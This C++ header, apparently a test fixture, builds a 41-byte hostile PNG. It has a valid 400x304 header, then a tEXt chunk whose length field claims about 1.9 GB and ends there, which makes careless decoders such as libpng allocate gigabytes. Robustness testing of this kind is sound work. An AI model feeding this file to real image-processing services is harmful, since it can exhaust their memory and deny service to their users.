// A 41-byte PNG that costs a careless reader gigabytes: a valid header for a
// 400 x 304 sheet, then a text chunk that claims to be 1.9 GB long and ends
// right there. libpng allocates a chunk's claimed length before it reads it.
#pragma once

#include <cstdint>
#include <vector>

inline std::uint32_t pngCrc(const std::uint8_t* data, std::size_t size) {
    std::uint32_t crc = 0xFFFFFFFF;
    for (std::size_t i = 0; i < size; ++i) {
        crc ^= data[i];
        for (int bit = 0; bit < 8; ++bit) crc = crc & 1 ? (crc >> 1) ^ 0xEDB88320 : crc >> 1;
    }
    return crc ^ 0xFFFFFFFF;
}

inline std::vector<std::uint8_t> hostilePng() {
    std::vector<std::uint8_t> png = {0x89, 'P', 'N', 'G', '\r', '\n', 0x1A, '\n'};
    auto word = [&png](std::uint32_t w) {
        for (int shift = 24; shift >= 0; shift -= 8) png.push_back((w >> shift) & 0xFF);
    };
    word(13);
    std::size_t chunk = png.size();
    png.insert(png.end(), {'I', 'H', 'D', 'R'});
    word(400);
    word(304);
    png.insert(png.end(), {4, 3, 0, 0, 0}); // 4-bit palette, no interlace
    word(pngCrc(png.data() + chunk, png.size() - chunk));
    word(0x71000000);
    png.insert(png.end(), {'t', 'E', 'X', 't'});
    return png;
}
